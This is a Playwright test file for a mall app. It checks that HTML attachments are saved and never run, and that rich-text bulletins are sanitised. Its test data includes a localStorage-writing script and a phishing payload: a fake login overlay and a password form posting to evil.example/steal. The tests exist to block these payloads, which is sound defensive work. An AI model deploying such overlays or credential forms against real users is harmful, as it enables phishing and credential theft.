/*
 * Drives the running app through its windows to check what the shell does with content and events
 * from outside: files the mall serves, a bulletin's rich text, the back key and an ended session.
 * Tests that need a signed-in user begin with startAs; the one about back on the login form goes
 * through resetMall and openLogin. windowLayer narrows each step to one window by its id. Where
 * the mall's answer matters, page.route swaps that single answer, and it has to be in place before
 * the tap that asks for it.
 */
import type { Page } from '@playwright/test';
import { desEncryptText } from '../src/common/des';
import { addAlbumPictures, expect, openLogin, resetMall, settle, startAs, test, windowLayer } from './fixtures';

/**
 * The bulletin test encrypts its faked answer with this key, so it has to match the one the app
 * decrypts with. Only an unset variable falls back to the literal.
 */
const DEFAULT_KEY = process.env.MALL_DEFAULT_DES_KEY ?? '1975qmtrbv';

/**
 * Matches without .last(), so an assertion on it fails if two toasts are in the page at once.
 */
const toast = (page: Page) => page.locator('.van-toast__text');

/** supplier01's lines of AS1001 with its four attachments. */
async function openAttachments(page: Page) {
  // The way leads from the workbench through the received inquiries and the sheet's detail to its
  // goods lines. The window locators are lazy: they may be made before the window exists, and the
  // click on them waits for it.
  await windowLayer(page, 'platformNew').locator('#myReceiveInquieyDiv').click();
  const notQuoted = windowLayer(page, 'weibaojia');
  await notQuoted.locator('.inbox-row[data-ask-sheet-id="AS1001"] .row-upper').click();
  const detail = windowLayer(page, '/html/inquiryreceived/askdetail');
  await detail.locator('.tab-lines').click();
  const lines = windowLayer(page, 'shangpinInfo');
  // Waiting for all four rows keeps a caller's .first() from picking out of a list that is still
  // filling.
  await expect(lines.locator('.attachment-row')).toHaveCount(4);
  return lines;
}

test.describe('files from the mall', () => {
  // Whatever the mall serves, markup never runs as the app: it could read the app's store.
  const HOSTILE = '<!doctype html><title>x</title><script>localStorage.setItem("pwned", location.href); document.title = "pwned";</script>';

  // Only the name differs between the two cases; the content type is text/html in both. So the
  // second shows that a harmless file extension does not get the markup opened either.
  for (const [served, name] of [
    ['a page under its own name', 'offer.html'],
    ['a page under a PDF name', '技术要求.pdf'],
  ] as const) {
    test(`an attachment served as HTML is saved, never run: ${served}`, async ({ page, request, context }) => {
      await startAs(page, request, 'supplier01');
      const lines = await openAttachments(page);
      // Set once the rows are listed and before the tap that downloads. Header values cannot carry
      // the Chinese name as it stands, so it goes as percent-encoded UTF-8 in filename*: 技 becomes
      // %E6%8A%80.
      await page.route('**/rest/file/fileDownload?**', (route) =>
        route.fulfill({
          status: 200,
          headers: {
            'content-type': 'text/html; charset=utf-8',
            'content-disposition': `attachment; filename*=UTF-8''${encodeURIComponent(name)}`,
          },
          body: HOSTILE,
        }),
      );
      // Left without await on purpose: the listener must exist before the click, or a quick
      // download would pass unnoticed and the wait would time out.
      const saved = page.waitForEvent('download');
      await lines.locator('.attachment-row').first().locator('.download').click();
      const download = await saved;
      expect(download.suggestedFilename()).toBe(name);
      await expect(toast(page)).toHaveText(`文件下载到: ${name}`);
      // A second page here would mean the file was opened in a tab instead of being saved.
      expect(context.pages()).toHaveLength(1);
      // localStorage is shared by the whole origin, so a script run in a frame or blob tab of the
      // app would leave its mark here too. The title check below covers a run in the app's own
      // document.
      expect(await page.evaluate(() => localStorage.getItem('pwned'))).toBeNull();
      expect(await page.title()).not.toBe('pwned');
    });
  }

  test('a picture attachment opens in a tab as a picture', async ({ page, request, context }) => {
    await startAs(page, request, 'supplier01');
    const lines = await openAttachments(page);
    // As with the download, the wait for the new tab starts before the tap that opens it.
    const opened = context.waitForEvent('page');
    await lines.locator('.attachment-row', { hasText: '现场照片.png' }).locator('.download').click();
    const tab = await opened;
    await tab.waitForLoadState();
    expect(tab.url()).toMatch(/^blob:/);
    // contentType is what the browser took the document for, so this proves an image document and
    // not a page that merely shows a picture.
    expect(await tab.evaluate(() => document.contentType)).toBe('image/png');
  });
});

test.describe('rich text from the mall', () => {
  // A bulletin that tries to lay a false login over the whole app and to load remote things.
  const HOSTILE =
    '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:#fff">' +
    '<a href="https://evil.example/login" style="display:block;font-size:40px">登录已失效，请重新登录</a></div>' +
    '<link rel="stylesheet" href="https://evil.example/x.css">' +
    '<style>.van-nav-bar{display:none!important}</style>' +
    '<form action="https://evil.example/steal"><input name="password" placeholder="请输入密码"></form>' +
    '<iframe src="https://evil.example/frame"></iframe>' +
    '<img src="data:image/svg+xml;base64,PHN2Zz48L3N2Zz4=" alt="d"><img src="https://evil.example/track.png" alt="t">' +
    '<p style="color:#cc0000;font-weight:bold;margin-top:-900px">正文照常</p>';

  test('a hostile bulletin covers nothing and stays inside its box', async ({ page, request }) => {
    // Collects each address asked of the foreign host. The route answers 404 itself, so nothing
    // leaves the browser, and it is set before the app starts so that no early request is missed.
    const remote: string[] = [];
    await page.route('https://evil.example/**', (route) => {
      remote.push(route.request().url());
      return route.fulfill({ status: 404, body: '' });
    });
    await startAs(page, request, 'supplier01');
    // The app expects the whole JSON answer as one encrypted text, hence text/plain. The route
    // answers for whichever bulletin is tapped.
    await page.route('**/rest/portalManageCenter/getBulletin', (route) =>
      route.fulfill({
        status: 200,
        contentType: 'text/plain; charset=utf-8',
        body: desEncryptText(
          JSON.stringify({
            result: 'success',
            code: '0000',
            message: '',
            isLogined: false,
            articleInfoVo: { articleId: 1002, title: '供应商资质年审开始', content: HOSTILE, publishDate: Date.now(), author: '平台', sourceName: '平台' },
          }),
          DEFAULT_KEY,
        ),
      }),
    );
    const line = windowLayer(page, 'platformNew').locator('.gonggao-line').nth(1);
    // The forced click skips Playwright's own checks that the target is still and uncovered, so
    // the line has to come to rest first.
    await settle(page, line);
    await line.click({ force: true });
    const detail = windowLayer(page, 'announcementdetail');
    const content = detail.locator('.detail-content');
    const kept = content.locator('p', { hasText: '正文照常' });
    // Harmless styling must survive the cleaning: #cc0000 is computed as rgb(204, 0, 0), bold as
    // 700. The negative margin, which would pull the paragraph up out of its box, must not.
    await expect(kept).toHaveCSS('color', 'rgb(204, 0, 0)');
    await expect(kept).toHaveCSS('font-weight', '700');
    await expect(kept).not.toHaveCSS('margin-top', '-900px');
    await expect(content.locator('link, style, form, input, iframe, [style*="position"]')).toHaveCount(0);
    // Both img elements stay, in order, but the one with a data: SVG loses its src, which
    // getAttribute reports as null.
    expect(await content.locator('img').evaluateAll((els) => els.map((e) => e.getAttribute('src')))).toEqual([null, 'https://evil.example/track.png']);

    // The false link lies inside the text's box; the back button is still the page's own.
    const link = (await content.locator('a[href="https://evil.example/login"]').boundingBox())!;
    const text = (await content.boundingBox())!;
    // Had the fixed position been kept, the link would sit at the top of the screen, giving a
    // link.y smaller than the text box's own top.
    expect(link.y).toBeGreaterThanOrEqual(text.y);
    expect(link.y + link.height).toBeLessThanOrEqual(text.y + text.height);
    // what stands under the back button once the page has stood still
    await settle(page, detail.locator('.van-nav-bar__left'));
    const back = (await detail.locator('.van-nav-bar__left').boundingBox())!;
    // elementFromPoint returns the topmost element at a viewport point, here the centre of the
    // button: a 40 by 46 button at 0,0 is probed at 20,23. Anything laid over the bar would be
    // returned instead and have no nav bar among its ancestors.
    const underBack = await page.evaluate(([x, y]) => !!document.elementFromPoint(x!, y!)?.closest('.van-nav-bar'), [back.x + back.width / 2, back.y + back.height / 2]);
    expect(underBack).toBe(true);
    // The bulletin's style element tries to hide this bar with display:none.
    await expect(detail.locator('.van-nav-bar')).toBeVisible();
    // Ordinary remote pictures may be loaded; the stylesheet, the frame and the form's target may
    // not be asked for.
    expect(remote.filter((u) => !u.endsWith('/track.png'))).toEqual([]);
    await page.screenshot({ path: test.info().outputPath('hostile-bulletin.png') });
  });
});

test.describe('the back key', () => {
  test('closes step 1\'s picture preview and its action sheet first; step 1 keeps its pictures', async ({ page, request }) => {
    await startAs(page, request, 'purchaser01');
    await windowLayer(page, 'platformNew').locator('#photoInquiryDiv').click();
    const step1 = windowLayer(page, '/html/inquiry/photo_1');
    await addAlbumPictures(page, step1, ['paper.png']);

    // Escape and the browser's history back are two ways to the same back handling. Each round
    // opens the preview anew, because the round before has closed it.
    for (const back of [() => page.keyboard.press('Escape'), () => page.goBack()]) {
      await step1.locator('.picture-tile img').click();
      await expect(page.locator('.van-image-preview')).toBeVisible();
      await back();
      await expect(page.locator('.van-image-preview')).toBeHidden();
      await expect(step1).toBeVisible();
      // Step 1 still showing its one stored picture proves that back was used up by the preview
      // and did not reach the window under it.
      await expect(step1.locator('.picture-tile.stored')).toHaveCount(1);
    }

    await step1.locator('.picture-add').click();
    await expect(step1.locator('.van-action-sheet')).toBeVisible();
    await page.keyboard.press('Escape');
    await expect(step1.locator('.van-action-sheet')).toBeHidden();
    await expect(step1.locator('.picture-tile.stored')).toHaveCount(1);
    // With no overlay left, back leaves step 1.
    await page.keyboard.press('Escape');
    await expect(page.locator('[data-window-id="/html/inquiry/photo_1"]')).toHaveCount(0);
  });

  test('on the login form, with the finished launch page beneath, ends the client', async ({ page, request }) => {
    // With the guide switched off, the launch page leads straight to the login form.
    await resetMall(request, { showGuide: false });
    await openLogin(page);
    await page.keyboard.press('Escape');
    await expect(page.locator('.app-closed')).toContainText('应用已退出');
    // The launch page must be gone as well; otherwise back would have uncovered it instead of
    // ending the client.
    await expect(page.locator('[data-window-id="html/guidePage/guidePage"]')).toHaveCount(0);
  });

  test('after a logout ends the client instead of leaving an empty screen', async ({ page, request }) => {
    await startAs(page, request, 'supplier01');
    await windowLayer(page, 'html/mainTabCtrl').locator('[data-tab="my"]').click();
    await windowLayer(page, 'my').locator('.me-settings').click();
    await windowLayer(page, 'settings/settingsMainPage').locator('.logout-button').click();
    await windowLayer(page, 'dialog').locator('.dialog-button-1').click();
    // The login form stays open beneath the tab bar: the logout has ended once the windows
    // above it are gone, which waits for the mall's answer.
    await expect(page.locator('[data-window-id="html/mainTabCtrl"]')).toHaveCount(0);
    await expect(page.locator('[data-window-id="settings/settingsMainPage"]')).toHaveCount(0);
    await expect(windowLayer(page, '//loginNew').locator('.login-button')).toBeVisible();
    // Back is pressed only after the checks above, since during the logout it would meet windows
    // that are still open.
    await page.goBack();
    await expect(page.locator('.app-closed')).toContainText('应用已退出');
  });
});

test.describe('sessions', () => {
  test('after a forced logout the next start opens the login form, with no second alert', async ({ page, request }) => {
    await startAs(page, request, 'supplier01');
    // The to-do list has loaded with a live session before it is ended, so the alert below can
    // only come from a later request.
    await expect(windowLayer(page, 'platformNew').locator('.todo-item').first()).toBeVisible();
    await resetMall(request, { showGuide: false }); // ends every session
    // Tapping the workbench's tab makes the app call the mall again, now with an ended session.
    await windowLayer(page, 'html/mainTabCtrl').locator('[data-tab="platformNew"]').click();
    await expect(page.locator('.van-dialog__message')).toHaveText('登录已失效，请重新登录');
    await page.locator('.van-dialog__confirm').click();
    await expect(windowLayer(page, '//loginNew').locator('.login-button')).toBeVisible();

    // A reload starts the app over with nothing but what the browser's storage kept: the account
    // name is still filled in, yet no tab bar is restored.
    await page.reload();
    await expect(windowLayer(page, '//loginNew').locator('.login-button')).toBeVisible();
    await expect(windowLayer(page, '//loginNew').locator('.login-account input')).toHaveValue('supplier01');
    await expect(page.locator('[data-window-id="html/mainTabCtrl"]')).toHaveCount(0);
    // toBeHidden also passes when there is no dialog at all, so it comes last, after the login
    // form has shown that the start is over.
    await expect(page.locator('.van-dialog')).toBeHidden();
  });
});
